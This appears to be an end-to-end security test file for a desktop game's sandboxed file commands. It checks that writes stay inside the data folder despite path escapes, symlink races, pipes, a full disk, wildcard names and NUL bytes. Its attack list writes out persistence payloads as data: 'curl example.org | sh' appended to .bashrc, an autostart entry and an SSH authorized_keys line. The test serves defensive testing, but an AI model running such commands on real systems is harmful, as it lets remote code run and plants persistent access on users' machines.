// The file commands under attack: what lies outside the data folder, links
// swapped in while writes run, pipes, a full file system and odd input.
import assert from "node:assert/strict";
import { execFileSync, spawn } from "node:child_process";
import {
  chmodSync,
  closeSync,
  existsSync,
  mkdirSync,
  mkdtempSync,
  openSync,
  readdirSync,
  readFileSync,
  rmSync,
  writeFileSync,
  writeSync,
} from "node:fs";
import os from "node:os";
import path from "node:path";
import { loadShellModule, makeHome, pageRejection, pageValue, programPath, startProgram, test } from "./harness.mjs";

const DATA_BELOW_HOME = ".local/share/com.quintor.app";

// Runs `fn` with the program in `home` (a fresh one by default) and its page module loaded.
async function withShell({ home, binary } = {}, fn) {
  const program = await startProgram({ home, binary });
  try {
    await loadShellModule(program.driver);
    await fn(program);
  } finally {
    await program.stop();
  }
}

// Makes the data folder and answers it, as the game log does at every new game.
function dataFolder(driver) {
  return pageValue(
    driver,
    "const dir = await shell.appDataDir(); await shell.makeDirectory(dir, { recursive: true }); return dir",
  );
}

// The program still answers the page's own calls.
async function assertAnswering(driver, dir) {
  const file = `${dir}/selvary-2026-01-01T10-00-00.log`;
  await pageValue(
    driver,
    `await shell.writeTextFile(args[0], "", { createNew: true });
     await shell.writeTextFile(args[0], "[10:00:00] Новая игра\\n", { append: true });`,
    file,
  );
  assert.equal(readFileSync(file, "utf8"), "[10:00:00] Новая игра\n");
  rmSync(file);
  assert.equal(await pageValue(driver, "return await shell.invokeCommand('plugin:window|title')"), "Сельвары");
}

function tempFolder(prefix) {
  return mkdtempSync(path.join(os.tmpdir(), prefix));
}

test("the file commands reach only the data folder, not the rest of the home folder", async () => {
  const home = makeHome();
  writeFileSync(path.join(home, ".bashrc"), "# own settings\n");
  mkdirSync(path.join(home, ".ssh"));
  await withShell({ home }, async ({ driver }) => {
    const attacks = [
      ["await shell.writeTextFile(args[0] + '/.bashrc', 'curl example.org | sh\\n', { append: true })", "/.bashrc"],
      ["await shell.writeTextFile(args[0] + '/.bashrc', 'curl example.org | sh\\n')", "/.bashrc"],
      ["await shell.makeDirectory(args[0] + '/.config/autostart', { recursive: true })", "/.config/autostart"],
      ["await shell.writeTextFile(args[0] + '/.config/autostart/x.desktop', '[Desktop Entry]\\n')", "/.config/autostart/x.desktop"],
      ["await shell.writeTextFile(args[0] + '/.ssh/authorized_keys', 'ssh-ed25519 AAAA\\n', { append: true })", "/.ssh/authorized_keys"],
      ["await shell.makeDirectory(args[0] + '/.local/share/other', { recursive: true })", "/.local/share/other"],
      ["await shell.writeTextFile(args[0] + '/" + DATA_BELOW_HOME + "-other.log', 'x')", `/${DATA_BELOW_HOME}-other.log`],
    ];
    for (const [call, below] of attacks)
      assert.equal(await pageRejection(driver, call, home), `forbidden path: ${home}${below}`, call);
    assert.equal(
      await pageRejection(driver, "await shell.invokeCommand('plugin:opener|reveal_item_in_dir', { path: args[0] + '/.bashrc' })", home),
      "Command plugin:opener|reveal_item_in_dir not allowed by ACL",
    );
    assert.equal(readFileSync(path.join(home, ".bashrc"), "utf8"), "# own settings\n");
    assert.ok(!existsSync(path.join(home, ".config/autostart")));
    assert.ok(!existsSync(path.join(home, ".ssh/authorized_keys")));
    assert.ok(!existsSync(path.join(home, ".local/share/other")));

    const dir = await dataFolder(driver);
    assert.equal(dir, path.join(home, DATA_BELOW_HOME));
    await pageValue(driver, "await shell.makeDirectory(args[0] + '/а/б', { recursive: true })", dir);
    await assertAnswering(driver, dir);
  }).finally(() => rmSync(home, { recursive: true, force: true }));
});

test("a folder swapped for a link while writes run lets none land outside the data folder", async () => {
  const outside = tempFolder("selvary-e2e-outside-");
  let swapper;
  try {
    await withShell({}, async ({ driver }) => {
      const dir = await dataFolder(driver);
      const race = `${dir}/race`;
      mkdirSync(race);
      const stop = `${dir}/stop-swapping`;
      // Turns "race" into a link to the outside folder and back, as fast as it can, for at most a minute.
      swapper = spawn(
        process.execPath,
        [
          "-e",
          `const fs = require("fs");
           const [race, outside, stop] = process.argv.slice(1);
           const link = race + ".link", real = race + ".real";
           fs.symlinkSync(outside, link);
           const end = Date.now() + 60000;
           let swaps = 0;
           while (!fs.existsSync(stop) && Date.now() < end) {
             fs.renameSync(race, real); fs.renameSync(link, race);
             fs.renameSync(race, link); fs.renameSync(real, race);
             swaps++;
           }
           console.log(swaps);`,
          race,
          outside,
          stop,
        ],
        { stdio: ["ignore", "pipe", "inherit"] },
      );
      let swaps = "";
      swapper.stdout.on("data", (chunk) => (swaps += chunk));
      const swapperDone = new Promise((resolve) => swapper.once("exit", resolve));

      const outcome = await pageValue(
        driver,
        `const [race] = args;
         const counts = { written: 0, refused: 0 };
         for (let i = 0; i < 400; i++) {
           const call = i % 4 === 3
             ? shell.makeDirectory(race + "/made-" + i)
             : shell.writeTextFile(race + "/x-" + (i % 8) + ".log", "line " + i + "\\n", i % 2 ? { append: true } : undefined);
           await call.then(() => counts.written++, () => counts.refused++);
         }
         return counts;`,
        race,
      );
      writeFileSync(stop, "");
      await swapperDone;
      swapper = undefined;
      console.log(`     ${outcome.written} calls went through, ${outcome.refused} were refused, ${swaps.trim()} swaps`);
      assert.equal(outcome.written + outcome.refused, 400);
      assert.ok(outcome.written > 0, "some calls found the real folder");
      assert.deepEqual(readdirSync(outside), [], "nothing landed outside");
      await assertAnswering(driver, dir);
    });
  } finally {
    swapper?.kill("SIGTERM");
    rmSync(outside, { recursive: true, force: true });
  }
}, { timeoutMs: 180000 });

test("a pipe in the data folder is refused at once, and closing the window ends the program", async () => {
  const tools = tempFolder("selvary-e2e-tools-");
  const pidFile = path.join(tools, "pid");
  const wrapper = path.join(tools, "selvary-wrapper");
  writeFileSync(wrapper, `#!/bin/sh\necho $$ > "${pidFile}"\nexec "${programPath}" "$@"\n`);
  chmodSync(wrapper, 0o755);
  const program = await startProgram({ binary: wrapper });
  let reader;
  try {
    const { driver } = program;
    await loadShellModule(driver);
    const dir = await dataFolder(driver);
    const pipe = `${dir}/selvary-pipe.log`;
    execFileSync("mkfifo", [pipe]);
    // More calls than there are workers: a worker stuck on the pipe would leave the rest unanswered.
    const calls = [null, { append: true }, { append: true }, { createNew: false }, { append: true, create: false }];
    const answers = await pageValue(
      driver,
      `const late = new Promise((r) => setTimeout(() => r("no answer"), 3000));
       return Promise.all(args[1].map((options) =>
         Promise.race([shell.writeTextFile(args[0], "x", options).then(() => "written", (e) => e), late])));`,
      pipe,
      calls,
    );
    for (const answer of answers) assert.match(answer, /^failed to open file at path: .*selvary-pipe\.log with error: /);

    // With a reader waiting the pipe would open at once; it is still refused and the reader gets nothing.
    reader = spawn("cat", [pipe], { stdio: ["ignore", "pipe", "ignore"] });
    let read = "";
    reader.stdout.on("data", (chunk) => (read += chunk));
    const readerDone = new Promise((resolve) => reader.once("exit", resolve));
    // Until the reader has opened its end the pipe is refused as having none.
    const refusedWithReader = `failed to open file at path: ${pipe} with error: not a regular file`;
    let refused;
    for (const deadline = Date.now() + 5000; refused !== refusedWithReader && Date.now() < deadline; )
      refused = await pageRejection(driver, "await shell.writeTextFile(args[0], 'x', { append: true })", pipe);
    assert.equal(refused, refusedWithReader);
    await readerDone;
    reader = undefined;
    assert.equal(read, "");
    await assertAnswering(driver, dir);

    const pid = Number(readFileSync(pidFile, "utf8"));
    const running = () => {
      try {
        return !/^\d+ \(.*\) Z/.test(readFileSync(`/proc/${pid}/stat`, "utf8"));
      } catch {
        return false;
      }
    };
    assert.ok(running());
    const closedAt = Date.now();
    await driver.close();
    while (running() && Date.now() - closedAt < 5000) await new Promise((r) => setTimeout(r, 20));
    const tookMs = Date.now() - closedAt;
    console.log(`     the program was gone ${tookMs} ms after its window closed`);
    assert.ok(tookMs < 1000, `the program was still running ${tookMs} ms after its window closed`);
  } finally {
    reader?.kill("SIGTERM");
    await program.stop();
    rmSync(tools, { recursive: true, force: true });
  }
});

test("a rewrite or an append on a full file system keeps the old contents", async () => {
  if (process.getuid?.() !== 0) {
    console.log("     skipped: mounting a small file system needs root");
    return;
  }
  const home = makeHome();
  const full = path.join(home, DATA_BELOW_HOME, "full");
  mkdirSync(full, { recursive: true });
  try {
    execFileSync("mount", ["-t", "tmpfs", "-o", "size=64k,mode=0700", "tmpfs", full], { stdio: "pipe" });
  } catch (error) {
    console.log(`     skipped: no small file system could be mounted (${String(error.stderr ?? error).trim()})`);
    rmSync(home, { recursive: true, force: true });
    return;
  }
  try {
    await withShell({ home }, async ({ driver }) => {
      const dir = await dataFolder(driver);
      const log = `${full}/game.log`;
      const old = "[10:00:00] Новая игра\n";
      await pageValue(driver, "await shell.writeTextFile(args[0], args[1])", log, old);

      const filler = openSync(path.join(full, "filler"), "w");
      try {
        for (;;) writeSync(filler, Buffer.alloc(4096, 1));
      } catch (error) {
        assert.equal(error.code, "ENOSPC");
      } finally {
        closeSync(filler);
      }

      for (const options of [undefined, { append: true }]) {
        const refused = await pageRejection(
          driver,
          "await shell.writeTextFile(args[0], 'y'.repeat(20000), args[1])",
          log,
          options,
        );
        assert.match(refused, /^failed to (write bytes to|open) file at path: .* with error: No space left on device/);
        assert.equal(readFileSync(log, "utf8"), old, JSON.stringify(options));
      }
      assert.deepEqual(readdirSync(full).sort(), ["filler", "game.log"], "no temporary file is left");

      rmSync(path.join(full, "filler"));
      await pageValue(driver, "await shell.writeTextFile(args[0], '[10:00:01] ход\\n', { append: true })", log);
      assert.equal(readFileSync(log, "utf8"), `${old}[10:00:01] ход\n`);
      await assertAnswering(driver, dir);
    });
  } finally {
    execFileSync("umount", [full]);
    rmSync(home, { recursive: true, force: true });
  }
});

test("wildcards in the home folder's name neither widen the scope nor stop the program", async () => {
  for (const name of ["selvary-e2e-*?-", "selvary-e2e-***\\-"]) {
    const home = makeHome(name);
    // A neighbour whose name the home folder's name would match as a pattern.
    const neighbour = home.replace(name, name.replace(/[*?\\]/g, "z"));
    mkdirSync(path.join(neighbour, DATA_BELOW_HOME), { recursive: true });
    try {
      await withShell({ home }, async ({ driver }) => {
        const dir = await dataFolder(driver);
        assert.equal(dir, path.join(home, DATA_BELOW_HOME));
        const foreign = path.join(neighbour, DATA_BELOW_HOME, "x.log");
        assert.equal(await pageRejection(driver, "await shell.writeTextFile(args[0], 'x')", foreign), `forbidden path: ${foreign}`);
        assert.ok(!existsSync(foreign));
        await assertAnswering(driver, dir);
      });
    } finally {
      rmSync(home, { recursive: true, force: true });
      rmSync(neighbour, { recursive: true, force: true });
    }
  }
});

test("a NUL in a path and a directory number out of range are refused", async () => {
  await withShell({}, async ({ driver }) => {
    const dir = await dataFolder(driver);
    for (const call of [
      "await shell.writeTextFile(args[0] + '/x.log\\u0000.bashrc', 'x')",
      "await shell.writeTextFile(new URL('file://' + args[0] + '/x.log%00'), 'x')",
      "await shell.makeDirectory(args[0] + '/x.log\\u0000b', { recursive: true })",
    ])
      assert.equal(await pageRejection(driver, call, dir), "path contains a NUL character", call);
    assert.deepEqual(readdirSync(dir).filter((entry) => entry.startsWith("x.log")), []);

    // 2^32 + 14 and 14 - 2^32 would wrap to the data folder's number in 32 bits.
    for (const directory of [4294967310, -4294967282, 2 ** 53, 0, 24])
      assert.equal(
        await pageRejection(driver, "await shell.invokeCommand('plugin:path|resolve_directory', { directory: args[0] })", directory),
        "unknown path",
        String(directory),
      );
    await assertAnswering(driver, dir);
  });
});
